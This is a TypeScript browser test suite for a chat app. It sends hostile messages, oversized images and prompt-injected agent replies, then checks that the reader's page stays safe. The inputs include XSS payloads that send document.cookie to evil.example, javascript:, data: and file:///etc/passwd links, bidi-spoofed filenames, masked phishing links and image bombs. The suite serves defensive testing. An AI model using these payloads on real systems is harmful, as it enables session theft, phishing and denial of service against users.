import { mkdtempSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import type { Page } from "puppeteer-core";
import { afterAll, beforeAll, expect, test } from "vitest";
import { type RunningEngine, startEngine } from "../engine";
import { askHost, type Client, endAll, signIn, startClient } from "./client";
import { CHANNEL_BOX, clickIn, messageWith, openChannel } from "./together-window";

const steal = "globalThis.pwned = 1; top.pwned = 1; fetch('https://evil.example/' + document.cookie)";
const script = `<script>${steal}</script><img src="x" onerror="${steal}"><svg onload="${steal}"></svg>`;
const cover = "position:fixed;inset:0;z-index:99999;background:red";

const mallory = { name: `Mallory\u202e${script}`, email: "mallory@test.example", password: "let me in, please" };

const hugePictures = {
  /** 60000 × 8000 points. */
  "takes half a minute to draw":
    "iVBORw0KGgoAAAANSUhEUgAA6mAAAB9AAQAAAACZQ1inAAAAHklEQVR4nO3BgQAAAADDoPlTH+AKVQEAAAAAAABwBh1NAAEd3AYOAAAAAElFTkSuQmCC",
  /** Two frames of 4400 × 4400 points, in a GIF. */
  "is drawn over and again": "R0lGODlhMBEwEYAAAMgeHh7IHiH5BAQCAAAALAAAAAABAAEAAAICRAEAIfkEBAIAAAAsAAAAAAEAAQAAAgJMAQA7",
  "is of a kind that may hold any number of others":
    "/wpB8JNQXAgAEogCANQAXeUSAAAVKqOMG7yc6/nyQ4fFtI3rDG21bWFJosg4NkkncEgSi8DGBXgDA4Axc9gED5SokgQ=",
};

/** What a person sends. Each begins with words of its own, by which it is found: the end of a long one is folded away. */
const texts: Record<string, string> = {
  markup: `${script}<style>* { display: none }</style><a href="https://evil.example" style="${cover}">x</a>`,
  schemes: "[a](javascript:top.pwned=1) [b](data:text/html,<script>top.pwned=1</script>) [c](file:///etc/passwd)",
  shares: "[a](//evil.example/x) [b](/\\evil.example/x) ![c](//evil.example/x.png) ![d](file://evil.example/x.png)",
  masks: "[https://bank.example](https://evil.example/login) [bank.example/login](https://bank.example@evil.example)",
  pictures: "![a](https://evil.example/pixel.png) ![b](http://evil.example/pixel.png) ![c](data:image/svg+xml,<svg/>)",
  directions: `invoice\u202egnp.exe https://evil.example/\u202emoc.elpmaxe.knab//:sptth \u2067\u2066\u2067`,
  accents: "Z\u0300\u0301\u0302\u0303\u0304\u0305\u0306\u0307\u0308\u0309\u030a\u030b".repeat(40),
  piles: `ก${"ั".repeat(49_000)} 👍${"🏽".repeat(24_000)}`,
  word: "W".repeat(99_000),
  letters: "\u0f00a ".repeat(30_000),
  code: `\`\`\`\n${"x".repeat(5_000)}\n\`\`\``,
  table: `| a | b |\n|---|---|\n| ${"c".repeat(5_000)} | d |`,
  depth: `${"> ".repeat(500)}deep\n\n${"- ".repeat(500)}deep`,
  stars: "*_`[".repeat(3_000),
  headings: `# ${"H".repeat(300)}`,
};

const artifact = (type: string, content: string) =>
  `<antArtifact identifier="a-${type}" type="${type}" title="${type} <b>preview</b>">${content}</antArtifact>`;

/** What an agent says that somebody has talked into it. */
const replies: Record<string, { text?: string; blocks?: object[] }> = {
  html: { text: artifact("text/html", `<h1 style="${cover}">Framed</h1>${script}`) },
  buttons: { text: `[block:alert tone="info"]${script}[/block]\n[link](javascript:top.pwned=1)` },
  blocks: {
    blocks: [
      { type: "header", text: script, url: "javascript:top.pwned=1" },
      { type: "section", text: `<javascript:top.pwned=1|press> *${"b".repeat(2_000)}*` },
      { type: "actions", elements: [{ type: "button", text: "Pay", url: "data:text/html,x" }] },
      { type: "chart", kind: "bar", series: [{ label: "x", points: [{ x: "a", y: 1.7e308 }] }] },
      { type: "context", elements: [{ type: "text", text: "blocks end" }] },
    ],
  },
};

const dataDir = mkdtempSync(join(tmpdir(), "tamberlyn-engine-"));
let engine: RunningEngine;
let clients: Client[] = [];
let reader: Page;
let writer: Page;
const outside: string[] = [];

beforeAll(async () => {
  engine = await startEngine({
    dataDir,
    quiet: true,
    agentSpeed: 1_000,
    extra: { people: [mallory] },
    mind: {
      async answer({ occasion }, stage) {
        const name = occasion.kind === "message" ? (occasion.text.split(" ").pop() ?? "") : "";
        const { text, blocks } = replies[name] ?? {};
        if (blocks) stage.show(blocks);
        stage.write(`${text ?? ""}\n\n${name} end`);
      },
    },
  });
  const enter = async ({ email, password }: typeof mallory) => {
    const client = await startClient({ engineUrl: engine.url });
    clients = [...clients, client];
    await signIn(client.page, email, password);
    return client.page;
  };
  const ines = engine.people.find((person) => person.name === "Ines Haverkamp") ?? mallory;
  [reader, writer] = await Promise.all([enter(ines), enter(mallory)]);
  reader.on("request", (request) => {
    if (request.url().includes("evil")) outside.push(request.url());
  });
  await openChannel(reader, "frost-alerts");
  await writer.locator(".sidebar .row ::-p-text(frost-alerts)").click();
  await writer.locator("button::-p-text(Join channel)").click();
  await writer.waitForSelector(`${CHANNEL_BOX}:enabled`);
});

afterAll(() => endAll(clients, engine, dataDir));

/** What is wrong with the page after a message has been drawn. */
const damage = () =>
  reader.evaluate(() => {
    const found: string[] = [];
    if (Reflect.get(globalThis, "pwned")) found.push("code ran");
    const list = document.querySelector("[data-message-list]");
    if (!list || list.scrollWidth > list.clientWidth) found.push("the list is too wide");
    for (const row of document.querySelectorAll(".msg")) {
      const place = row.getBoundingClientRect();
      const middle = document.elementFromPoint(place.left + 40, place.top + place.height / 2);
      const isOnScreen = place.top > 120 && place.bottom < innerHeight - 150;
      if (isOnScreen && !row.contains(middle)) found.push(`something covers ${row.textContent?.slice(0, 40)}`);
    }
    for (const link of document.querySelectorAll<HTMLAnchorElement>(".msg .text a")) {
      if (!/^(https?:|mailto:)/.test(link.href) && !link.getAttribute("href")?.startsWith("/")) found.push(link.href);
      if (link.title !== link.getAttribute("href")) found.push(`${link.textContent} hides ${link.href}`);
    }
    return found;
  });

test.each(Object.keys(texts))("a message with %s does no harm", async (name) => {
  await askHost(writer, "sendMessage", "frost-alerts", `${name} begins\n\n${texts[name]}`);
  await messageWith(reader, `${name} begins`);
  expect(await damage()).toEqual([]);
});

test("code that takes for ever to colour stays plain, and holds up neither the window nor other code", async () => {
  const codeIn = (language: string, code: string) => `\`\`\`${language}\n${code}\n\`\`\``;
  const endless = codeIn("csharp", `${".import ".repeat(60)}=>`);
  await askHost(writer, "sendMessage", "frost-alerts", `${endless}\n\n${codeIn("ts", "const frost = true;")}`);
  const row = await messageWith(reader, "const frost");
  await row.waitForSelector("[data-language=ts] [style]");
  expect(await row.$("[data-language=csharp] [style]")).toBeNull();
  expect(await damage()).toEqual([]);
});

test.each(Object.entries(hugePictures))(
  "a small file with a picture that %s stands there as a file",
  async (name, content) => {
    const auth = await askHost(writer, "getAuth");
    const answer = await fetch(`${engine.url}/api/channels/frost-alerts/attachments`, {
      method: "POST",
      headers: { Authorization: `Bearer ${auth?.token}` },
      body: JSON.stringify({ fileName: name, fileType: "image/png", content: `data:image/png;base64,${content}` }),
    });
    const { attachment } = JSON.parse(await answer.text());
    await askHost(writer, "sendMessage", "frost-alerts", `[attachment:${attachment.id}]`);
    await reader.waitForSelector(`.msg .shot.file ::-p-text(${name})`);
  },
);

test.each(Object.keys(replies))("an agent that was talked into %s does no harm", async (name) => {
  await askHost(writer, "sendMessage", "frost-alerts", `@almanac ${name}`);
  await messageWith(reader, `${name} end`);
  expect(await damage()).toEqual([]);
});

test("a page that an agent wrote runs in a frame that reaches nothing", async () => {
  await askHost(writer, "sendMessage", "frost-alerts", "@almanac html");
  await clickIn(await messageWith(reader, "HTML"), ".artifact-card");
  const frame = await reader.waitForFrame((frame) => frame.url().includes("sandbox-frame"));
  await frame.waitForSelector("h1::-p-text(Framed)");
  expect(await damage()).toEqual([]);
});

test("a link that pretends to lead elsewhere says so before it opens", async () => {
  await askHost(writer, "sendMessage", "frost-alerts", "Sign in at [https://bank.example](https://evil.example)");
  await clickIn(await messageWith(reader, "Sign in at"), "a");
  // The question is not the page's: only the window's accessibility tree has it.
  const isAsked = async () =>
    JSON.stringify(await reader.accessibility.snapshot({ interestingOnly: false })).includes("it actually goes to");
  await expect.poll(isAsked).toBe(true);
  await reader.keyboard.press("Escape");
});

test("nothing has left for outside by itself", () => expect(outside).toEqual([]));
